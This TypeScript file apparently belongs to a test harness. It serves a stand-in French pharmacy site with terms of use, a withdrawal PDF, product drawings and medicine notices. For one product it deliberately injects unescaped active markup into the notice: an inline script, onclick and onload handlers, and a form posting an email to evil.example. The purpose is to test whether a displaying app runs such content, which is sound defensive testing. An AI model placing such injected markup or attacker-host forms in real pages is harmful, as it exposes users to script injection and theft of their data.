/*
 * Adds the platform's own pages to an app that the caller supplies: the terms of use, the
 * withdrawal form, product drawings and medicine notices. The fixed texts and drawings need no
 * data, while a notice is found by the 13-digit code in its address and shown only for the product
 * ids given at registration. One chosen product's notice also contains active markup, so that an
 * app displaying notices can be tested against it. Text from settings and records is escaped
 * before it enters a body, and page titles are passed raw.
 */
import type { Hono } from 'hono';
import { settings } from '../../config/settings';
import type { StandinContext, StandinEnv } from '../context';
import { escapeHtml } from '../http';
import { page } from './page';
import { withdrawalPdf } from './withdrawal';

/** The product whose notice carries active content. */
export const ACTIVE_NOTICE_PRODUCT = 2001;

/**
 * The record is JSON text, parsed by the notice route.
 */
interface NoticeRow {
  record: string;
}

/** The platform web site, on the same origin as the API: terms and product notices. */
export function registerPlatformSite(
  app: Hono<StandinEnv>,
  ctx: StandinContext,
  noticeProductIds: number[],
): void {
  // For use inside the body only. The title below takes the setting itself, because the page
  // builder escapes titles and a second pass would show entities.
  const name = escapeHtml(settings.platformSiteName);

  app.get('/conditions-generales', (c) =>
    c.html(
      page(
        `Conditions générales d’utilisation – ${settings.platformSiteName}`,
        `<h1>Conditions générales d’utilisation</h1>
<p>Les présentes conditions régissent l’accès au site ${name} et à l’application des pharmacies
du groupement, ainsi que leur utilisation.</p>
<h2>1. Objet</h2>
<p>Le site permet aux clients des pharmacies partenaires de consulter leur compte, de réserver et de
commander des produits, et d’échanger avec leur pharmacien.</p>
<h2>2. Données personnelles</h2>
<p>Les données collectées sont nécessaires à la gestion du compte et des commandes. Vous disposez
d’un droit d’accès, de rectification et de suppression de vos données.</p>
<h2>3. Médicaments</h2>
<p>La vente en ligne de médicaments est réservée aux médicaments non soumis à prescription
obligatoire, dans le respect du Code de la santé publique.</p>`,
      ),
    ),
  );

  // The file server's withdrawal form (the demo's file server is this origin).
  const withdrawal = withdrawalPdf();
  // The document is built once, when the routes are registered, and the same bytes answer every
  // request.
  app.get('/src/pdf/retractation.pdf', (c) =>
    c.body(new Uint8Array(withdrawal), 200, {
      'content-type': 'application/pdf',
      'content-disposition': 'inline; filename="retractation.pdf"',
    }),
  );
  // Product thumbnails of the search lists: a plain drawing with the product's name.
  app.get('/media/produits/:file{[a-z0-9-]+\\.svg}', (c) => {
    // Turns the file name into words, of which the drawing shows the first 18 characters:
    // "creme-mains-seches-50ml.svg" is captioned "creme mains seches".
    const label = c.req
      .param('file')
      .replace(/\.svg$/, '')
      .replace(/-/g, ' ');
    return c.body(
      `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="120" viewBox="0 0 120 120">
<rect width="120" height="120" rx="12" fill="#e8f3f6"/><rect x="34" y="22" width="52" height="66" rx="6" fill="#00577a"/>
<text x="60" y="108" font-family="sans-serif" font-size="10" text-anchor="middle" fill="#1d1d1f">${escapeHtml(label.slice(0, 18))}</text></svg>`,
      200,
      { 'content-type': 'image/svg+xml', 'cache-control': 'public, max-age=3600' },
    );
  });

  const notice = ctx.db.prepare('SELECT record FROM products WHERE cip = ?');
  // The picture that every notice embeds. Its path has one more segment than the notice route
  // below, so the two patterns do not overlap.
  app.get('/uploads/notices/images/boite.svg', (c) =>
    c.body(
      `<svg xmlns="http://www.w3.org/2000/svg" width="160" height="120" viewBox="0 0 160 120">
<rect width="160" height="120" rx="10" fill="#e3f2ef"/><rect x="20" y="30" width="120" height="60" rx="6" fill="#0b7a6f"/>
<text x="80" y="66" font-family="sans-serif" font-size="14" text-anchor="middle" fill="#fff">Notice</text></svg>`,
      200,
      { 'content-type': 'image/svg+xml', 'cache-control': 'public, max-age=3600' },
    ),
  );
  app.get('/uploads/notices/:file{[0-9]{13}\\.html}', (c) => {
    // The pattern guarantees 13 digits before ".html", so the slice leaves just the code.
    const cip = c.req.param('file').slice(0, 13);
    const row = notice.get(cip) as NoticeRow | undefined;
    const product = row
      ? (JSON.parse(row.record) as { id: number; name: string; activeIngredient: string })
      : null;
    // An unknown code and a product outside the given list end in the same 404 page, so a product
    // being in the database is not enough for it to have a notice.
    if (!product || !noticeProductIds.includes(product.id)) {
      return c.html(page('Notice introuvable', '<h1>Notice introuvable</h1>'), 404);
    }
    const productName = escapeHtml(product.name);
    // One notice carries what the app must never run: a script, an inline handler and a form.
    const active =
      product.id === ACTIVE_NOTICE_PRODUCT
        ? `<script>window.__noticeRan = 'script'; document.title = 'script';</script>
<p onclick="window.__noticeRan = 'onclick'">Touchez ce paragraphe : rien ne doit se passer.</p>
<form action="https://evil.example/collecte" method="post"><label>Votre e-mail <input name="email"></label>
<button>Envoyer</button></form>`
        : '';
    // The active markup goes in unescaped, as it has to reach the reader as real elements; for the
    // other products it is an empty string.
    return c.html(
      page(
        `Notice – ${product.name}`,
        `<h1>Notice : information de l’utilisateur</h1>
<h2>${productName}</h2>
<p><img src="/uploads/notices/images/boite.svg" alt="La boîte du médicament" width="160" height="120"
 onload="window.__noticeRan = 'onload'"></p>
${active}
<p>Veuillez lire attentivement cette notice avant de prendre ce médicament. Elle contient des
informations importantes pour votre traitement.</p>
<h3>1. Qu’est-ce que ${productName} et dans quels cas est-il utilisé ?</h3>
<p>Ce médicament contient ${escapeHtml(product.activeIngredient)}.</p>
<h3>2. Quelles sont les informations à connaître avant de prendre ce médicament ?</h3>
<p>Ne prenez jamais ce médicament si vous êtes allergique à l’un de ses composants.</p>
<h3>3. Comment prendre ce médicament ?</h3>
<p>Respectez toujours la posologie indiquée par votre médecin ou votre pharmacien.</p>`,
      ),
    );
  });
}
